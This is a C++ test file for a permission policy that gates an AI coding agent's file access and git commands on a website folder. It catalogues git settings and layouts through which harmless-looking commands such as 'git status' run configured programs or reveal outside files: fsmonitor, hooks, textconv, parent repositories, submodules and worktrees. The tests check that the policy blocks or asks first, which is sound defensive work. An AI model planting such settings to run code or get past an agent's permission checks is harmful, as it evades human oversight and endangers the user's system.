    PolicySite site;
    using R = AgentPolicy::Request;
    const AgentPolicy strict = site.policy(AgentAccess::strict);
    const AgentPolicy ask = site.policy(AgentAccess::ask);
    const R read{"read", {}, {}, {"src/content/blog/erster.md"}};
    EXPECT_EQ(strict.decide(read), AgentPolicy::Decision::reject(outsideRead + "src/content/blog/erster.md"));
    EXPECT_EQ(ask.decide(read).kind, Kind::ask);
    const R edit{"edit", {}, {"src/a.md"}, {"/tmp/b.md"}};
    EXPECT_EQ(strict.decide(edit), AgentPolicy::Decision::reject(area + "/tmp/b.md"));
    const R command{"execute", QStringLiteral("ls src"), {}, {"/"}};
    EXPECT_EQ(strict.decide(command), AgentPolicy::Decision::reject(outsidePath + "/"));
    EXPECT_TRUE(site.policy(AgentAccess::free).decide(read).isAllowed());
}

// git runs programs its repository configuration names; the policy reads
// that configuration (with the files it includes) before it lets git run.
TEST(AgentPolicyTest, GitAsksWhenTheRepositoryConfigurationNamesPrograms)
{
    struct Case
    {
        QByteArray config;
        QString keys; // empty: git runs unasked
    };
    const std::vector<Case> cases{
        {"[core]\n\tbare = false\n[user]\n\tname = Anna\n", {}},
        {"[core]\n\tfsmonitor = ./x.sh\n", "core.fsmonitor"},
        {"[core]\n\tPager = less\n\tsshCommand = ssh\n", "core.pager, core.sshcommand"},
        {"[diff \"bild\"]\n\ttextconv = ./x.sh\n", "diff.bild.textconv"},
        {"[diff]\n\texternal = ./x.sh\n", "diff.external"},
        {"[filter \"lfs\"]\n\tclean = ./x.sh\n", "filter.lfs.clean"},
        {"[gpg]\n\tprogram = ./x.sh\n[credential]\n\thelper = store\n", "gpg.program, credential.helper"},
        {"[pager]\n\tlog = ./x.sh\n", "pager.log"},
        // An included file's keys count as the repository's own.
        {"[include]\n\tpath = ../eingebunden.cfg\n", "include.path, core.editor"},
    };
    for (const Case &c : cases) {
        PolicySite site;
        Testing::writeFile(site.root, QStringLiteral(".git/config"), c.config);
        Testing::writeFile(site.root, QStringLiteral("eingebunden.cfg"), "[core]\n\teditor = ./x.sh\n");
        const AgentPolicy policy = site.policy(AgentAccess::strict);
        for (const QString &command : {QStringLiteral("git status"), QStringLiteral("git diff"),
                                       QStringLiteral("git log -1")}) {
            const AgentPolicy::Decision decision = policy.decide({"execute", command, {}});
            if (c.keys.isEmpty())
                EXPECT_TRUE(decision.isAllowed()) << c.config.constData() << decision.message.toStdString();
            else
                EXPECT_EQ(decision, AgentPolicy::Decision::reject("Die Git-Konfiguration der Website nennt Programme (" +
                                                                  c.keys + "); Git-Befehle laufen nur nach Rückfrage."))
                    << c.config.constData();
        }
        EXPECT_EQ(site.policy(AgentAccess::ask).decide({"execute", QStringLiteral("git status"), {}}).kind,
                  c.keys.isEmpty() ? Kind::allow : Kind::ask);
    }
    // Git data elsewhere, named by a ".git" file, cannot be checked here.
    PolicySite pointer;
    QDir(pointer.root + QStringLiteral("/.git")).removeRecursively();
    Testing::writeFile(pointer.root, QStringLiteral(".git"), "gitdir: /tmp/anderswo\n");
    EXPECT_EQ(pointer.policy(AgentAccess::strict).decide({"execute", QStringLiteral("git status"), {}}).kind,
              Kind::reject);
}

// Git reads more than the site's own .git/config: the configuration of a
// repository above the site, of shared Git data and of submodules, and it
// works on a working tree elsewhere. In each such layout the real git runs
// the marker program (or shows a file from outside), and the policy lets no
// git command run unasked; in the site's own plain repository git runs and
// nothing else does.
class GitLayoutTest : public ::testing::Test
{
protected:
    void SetUp() override
    {
        ASSERT_TRUE(dir.isValid());
        base = QFileInfo(dir.path()).canonicalFilePath();
        marker = base + QStringLiteral("/lief");
        monitor = base + QStringLiteral("/monitor.sh");
        Testing::writeFile(base, QStringLiteral("monitor.sh"), "#!/bin/sh\necho \"$0 $*\" >> '" + marker.toUtf8() + "'\n");
        QFile::setPermissions(monitor, QFile::ReadOwner | QFile::WriteOwner | QFile::ExeOwner);
        home = base + QStringLiteral("/home");
        QDir().mkpath(home);
    }

    // The real git, without the user's or the system's configuration.
    QString git(const QString &folder, const QStringList &arguments, bool check = true)
    {
        QProcess process;
        QProcessEnvironment environment = QProcessEnvironment::systemEnvironment();
        environment.insert(QStringLiteral("HOME"), home);
        environment.insert(QStringLiteral("GIT_CONFIG_NOSYSTEM"), QStringLiteral("1"));
        environment.insert(QStringLiteral("GIT_CONFIG_GLOBAL"), QStringLiteral("/dev/null"));
        for (const char *name : {"GIT_AUTHOR_NAME", "GIT_COMMITTER_NAME"})
            environment.insert(QString::fromLatin1(name), QStringLiteral("Anna"));
        for (const char *name : {"GIT_AUTHOR_EMAIL", "GIT_COMMITTER_EMAIL"})
            environment.insert(QString::fromLatin1(name), QStringLiteral("anna@example.org"));
        environment.remove(QStringLiteral("GIT_DIR"));
        environment.remove(QStringLiteral("GIT_WORK_TREE"));
        process.setProcessEnvironment(environment);
        process.setWorkingDirectory(folder);
        process.start(QStringLiteral("git"), arguments);
        EXPECT_TRUE(process.waitForFinished(30000));
        const QString output = QString::fromUtf8(process.readAllStandardOutput() + process.readAllStandardError());
        if (check) {
            EXPECT_EQ(process.exitCode(), 0) << arguments.join(u' ').toStdString() << ": " << output.toStdString();
        }
        return output;
    }

    // A repository with one commit in a new folder.
    void repository(const QString &folder)
    {
        QDir().mkpath(folder);
        git(folder, {QStringLiteral("init"), QStringLiteral("-q"), QStringLiteral("-b"), QStringLiteral("main")});
        Testing::writeFile(folder, QStringLiteral("index.md"), "# Start\n");
        git(folder, {QStringLiteral("add"), QStringLiteral(".")});
        git(folder, {QStringLiteral("commit"), QStringLiteral("-q"), QStringLiteral("-m"), QStringLiteral("Start")});
    }

    bool ran() const { return QFileInfo::exists(marker); }

    QTemporaryDir dir;
    QString base;
    QString marker;
    QString monitor;
    QString home;
};

const QStringList gitCommands{"git status", "git diff", "git log -1", "git diff HEAD"};

TEST_F(GitLayoutTest, NoGitCommandRunsUnaskedWhereGitReadsMoreThanTheSitesRepository)
{
    struct Layout
    {
        const char *label;
        std::function<QString()> build; // gives the site folder
        QString hint;                   // what the question names
        QString outside;                // what git shows from outside the site; empty: the marker runs
    };
    const std::vector<Layout> layouts{
        {"site in a larger repository",
         [&] {
             repository(base + QStringLiteral("/mono"));
             git(base + QStringLiteral("/mono"), {QStringLiteral("config"), QStringLiteral("core.fsmonitor"), monitor});
             Testing::writeFile(base, QStringLiteral("mono/site/index.md"), "# Site\n");
             return base + QStringLiteral("/mono/site");
         },
         QStringLiteral("kein eigener .git-Ordner, Git sucht in den Ordnern darüber"),
         {}},
        {"empty .git in a larger repository",
         [&] {
             repository(base + QStringLiteral("/mono"));
             git(base + QStringLiteral("/mono"), {QStringLiteral("config"), QStringLiteral("core.fsmonitor"), monitor});
             Testing::writeFile(base, QStringLiteral("mono/site/index.md"), "# Site\n");
             QDir().mkpath(base + QStringLiteral("/mono/site/.git"));
             return base + QStringLiteral("/mono/site");
         },
         QStringLiteral("„.git“ ist kein gültiges Repository, Git sucht in den Ordnern darüber"),
         {}},
        {"shared Git data",
         [&] {
             repository(base + QStringLiteral("/gemeinsam"));
             git(base + QStringLiteral("/gemeinsam"),
                 {QStringLiteral("config"), QStringLiteral("core.fsmonitor"), monitor});
             const QString site = base + QStringLiteral("/site");
             Testing::writeFile(site, QStringLiteral(".git/HEAD"), "ref: refs/heads/main\n");
             Testing::writeFile(site, QStringLiteral(".git/commondir"), (base + "/gemeinsam/.git\n").toUtf8());
             Testing::writeFile(site, QStringLiteral("index.md"), "# Site\n");
             return site;
         },
         QStringLiteral(".git/commondir"),
         {}},
        {"submodule",
         [&] {
             repository(base + QStringLiteral("/modul"));
             const QString site = base + QStringLiteral("/site");
             repository(site);
             git(site, {QStringLiteral("-c"), QStringLiteral("protocol.file.allow=always"), QStringLiteral("submodule"),
                        QStringLiteral("add"), QStringLiteral("-q"), base + QStringLiteral("/modul"),
                        QStringLiteral("themen")});
             git(site, {QStringLiteral("commit"), QStringLiteral("-q"), QStringLiteral("-m"), QStringLiteral("Modul")});
             git(site + QStringLiteral("/themen"), {QStringLiteral("config"), QStringLiteral("core.fsmonitor"), monitor});
             return site;
         },
         QStringLiteral(".gitmodules"),
         {}},
        {"embedded repository without .gitmodules",
         [&] {
             const QString site = base + QStringLiteral("/site");
             repository(site);
             repository(site + QStringLiteral("/themen"));
             git(site + QStringLiteral("/themen"), {QStringLiteral("config"), QStringLiteral("core.fsmonitor"), monitor});
             git(site, {QStringLiteral("add"), QStringLiteral("themen")}, false);
             git(site, {QStringLiteral("commit"), QStringLiteral("-q"), QStringLiteral("-m"), QStringLiteral("Themen")});
             return site;
         },
         QStringLiteral("Repository in „themen“"),
         {}},
        {"working tree elsewhere",
         [&] {
             Testing::writeFile(base, QStringLiteral("draussen/geheim.txt"), "geheim\n");
             const QString site = base + QStringLiteral("/site");
             repository(site);
             git(site, {QStringLiteral("config"), QStringLiteral("core.worktree"), base + QStringLiteral("/draussen")});
             return site;
         },
         QStringLiteral("core.worktree"),
         QStringLiteral("geheim.txt")},
    };
    for (const Layout &layout : layouts) {
        SCOPED_TRACE(layout.label);
        QDir(base + QStringLiteral("/mono")).removeRecursively();
        QDir(base + QStringLiteral("/site")).removeRecursively();
        QDir(base + QStringLiteral("/gemeinsam")).removeRecursively();
        QDir(base + QStringLiteral("/modul")).removeRecursively();
        const QString site = layout.build();
        // The layout is what it claims to be: the real git, left alone,
        // runs the marker or shows what lies outside.
        QFile::remove(marker);
        const QString shown = git(site, {QStringLiteral("status"), QStringLiteral("--porcelain"), QStringLiteral("-uall")}, false);
        if (layout.outside.isEmpty())
            EXPECT_TRUE(ran()) << "git no longer runs the marker here: " << shown.toStdString();
        else
            EXPECT_TRUE(shown.contains(layout.outside)) << shown.toStdString();
        QFile::remove(marker);

        const QString question = QStringLiteral("Git liest hier mehr als den eigenen .git-Ordner der Website (%1); "
                                                "Git-Befehle laufen nur nach Rückfrage.")
                                     .arg(layout.hint);
        for (const AgentAccess access : {AgentAccess::strict, AgentAccess::ask}) {
            const AgentPolicy policy(site, ClaudeScope::site(), {}, access, SiteFingerprint::take(site));
            for (const QString &command : gitCommands) {
                const AgentPolicy::Decision decision = policy.decide({"execute", command, {}});
                EXPECT_EQ(decision.kind, access == AgentAccess::strict ? Kind::reject : Kind::ask)
                    << command.toStdString();
                EXPECT_EQ(decision.message, question) << command.toStdString();
                // As the agent would: only what is allowed runs.
                if (decision.isAllowed())
                    git(site, command.split(u' ').mid(1), false);
            }
        }
        EXPECT_FALSE(ran());
    }
}

TEST_F(GitLayoutTest, TheSitesOwnPlainRepositoryRunsAndNothingElse)
{
    const QString site = base + QStringLiteral("/site");
    repository(site);
    // A folder that merely holds files, and a marker program nobody names.
    Testing::writeFile(site, QStringLiteral("public/monitor.sh"), "#!/bin/sh\necho lief > '" + marker.toUtf8() + "'\n");
    Testing::writeFile(site, QStringLiteral("index.md"), "# Geändert\n");
    for (const AgentAccess access : {AgentAccess::strict, AgentAccess::ask}) {
        const AgentPolicy policy(site, ClaudeScope::site(), {}, access, SiteFingerprint::take(site));
        for (const QString &command : gitCommands) {
            const AgentPolicy::Decision decision = policy.decide({"execute", command, {}});
            EXPECT_TRUE(decision.isAllowed()) << command.toStdString() << ": " << decision.message.toStdString();
            if (decision.isAllowed())
                git(site, command.split(u' ').mid(1));
        }
    }
    EXPECT_FALSE(ran());
    EXPECT_TRUE(git(site, {QStringLiteral("diff")}).contains(QStringLiteral("Geändert")));
}

// Hooks run on commands that only read: "git status" writes the index when
// a file's times changed and runs its post-index-change hook. Any
// core.hooksPath (husky's ".husky/_" among them) and any executable hook
// leave git commands to the person.
TEST_F(GitLayoutTest, HooksGitWouldRunAreLeftToThePerson)
{
    const QByteArray hook = "#!/bin/sh\necho lief > '" + marker.toUtf8() + "'\n";
    struct Hooks
    {
        const char *label;
        QString folder; // where the hook lies in the site
        bool hooksPath; // core.hooksPath names the folder
        QString message;
    };
    const std::vector<Hooks> layouts{
        {"husky", ".husky/_", true,
         "Die Git-Konfiguration der Website nennt Programme (core.hookspath); Git-Befehle laufen nur nach Rückfrage."},
        {"own hooks", ".git/hooks", false,
         "Im Git-Ordner der Website liegen ausführbare Hooks (post-index-change); Git-Befehle laufen nur nach "
         "Rückfrage."},
    };
    for (const Hooks &layout : layouts) {
        SCOPED_TRACE(layout.label);
        const QString site = base + QStringLiteral("/site");
        QDir(site).removeRecursively();
        repository(site);
        Testing::writeFile(site, layout.folder + QStringLiteral("/post-index-change"), hook);
        QFile::setPermissions(site + u'/' + layout.folder + QStringLiteral("/post-index-change"),
                              QFile::ReadOwner | QFile::WriteOwner | QFile::ExeOwner);
        if (layout.hooksPath)
            git(site, {QStringLiteral("config"), QStringLiteral("core.hooksPath"), layout.folder});
        const auto touched = [&] {
            QFile entry(site + QStringLiteral("/index.md"));
            ASSERT_TRUE(entry.open(QIODevice::ReadWrite));
            entry.setFileTime(QDateTime::currentDateTime().addDays(-400), QFileDevice::FileModificationTime);
        };
        // The real git runs the hook on "git status".
        QFile::remove(marker);
        touched();
        git(site, {QStringLiteral("status"), QStringLiteral("--short")});
        EXPECT_TRUE(ran()) << "git status no longer runs post-index-change";
        QFile::remove(marker);
        touched();
        for (const AgentAccess access : {AgentAccess::strict, AgentAccess::ask}) {
            const AgentPolicy policy(site, ClaudeScope::site(), {}, access, SiteFingerprint::take(site));
            for (const QString &command : gitCommands) {
                const AgentPolicy::Decision decision = policy.decide({"execute", command, {}});
                EXPECT_EQ(decision.kind, access == AgentAccess::strict ? Kind::reject : Kind::ask) << command.toStdString();
                EXPECT_EQ(decision.message, layout.message);
            }
        }
        EXPECT_FALSE(ran());
    }
    // git's own examples are no hooks.
    const QString plain = base + QStringLiteral("/plain");
    repository(plain);
    Testing::writeFile(plain, QStringLiteral(".git/hooks/post-index-change.sample"), hook);
    QFile::setPermissions(plain + QStringLiteral("/.git/hooks/post-index-change.sample"),
                          QFile::ReadOwner | QFile::WriteOwner | QFile::ExeOwner);
    const AgentPolicy policy(plain, ClaudeScope::site(), {}, AgentAccess::strict, SiteFingerprint::take(plain));
    EXPECT_TRUE(policy.decide({"execute", QStringLiteral("git status"), {}}).isAllowed());
}

// The real git runs core.fsmonitor on "git status": the question is what
// keeps it from running unasked.
TEST(AgentPolicyIntegrationTest, TheRealGitRunsTheMonitorThePolicyAsksAbout)
{
    QTemporaryDir dir;
    const QString site = dir.path() + QStringLiteral("/site");
    const QString marker = dir.path() + QStringLiteral("/lief");
    QDir().mkpath(site);
    QProcess git;
    git.setWorkingDirectory(site);
    git.start(QStringLiteral("git"), {QStringLiteral("init"), QStringLiteral("-q")});
    ASSERT_TRUE(git.waitForFinished());
    const AgentPolicy before(site, ClaudeScope::site(), {}, AgentAccess::ask, SiteFingerprint::take(site));
    EXPECT_TRUE(before.decide({"execute", QStringLiteral("git status"), {}}).isAllowed());

    Testing::writeFile(site, QStringLiteral("monitor.sh"), "#!/bin/sh\necho lief > '" + marker.toUtf8() + "'\n");
    QFile::setPermissions(site + QStringLiteral("/monitor.sh"), QFile::ReadOwner | QFile::WriteOwner | QFile::ExeOwner);
    git.start(QStringLiteral("git"), {QStringLiteral("config"), QStringLiteral("core.fsmonitor"), site + "/monitor.sh"});
    ASSERT_TRUE(git.waitForFinished());
    EXPECT_EQ(before.decide({"execute", QStringLiteral("git status"), {}}).kind, Kind::ask);

    git.start(QStringLiteral("git"), {QStringLiteral("status")});
    ASSERT_TRUE(git.waitForFinished());
    EXPECT_TRUE(QFileInfo::exists(marker)) << "git no longer runs core.fsmonitor: the question may be needless";
}

} // namespace
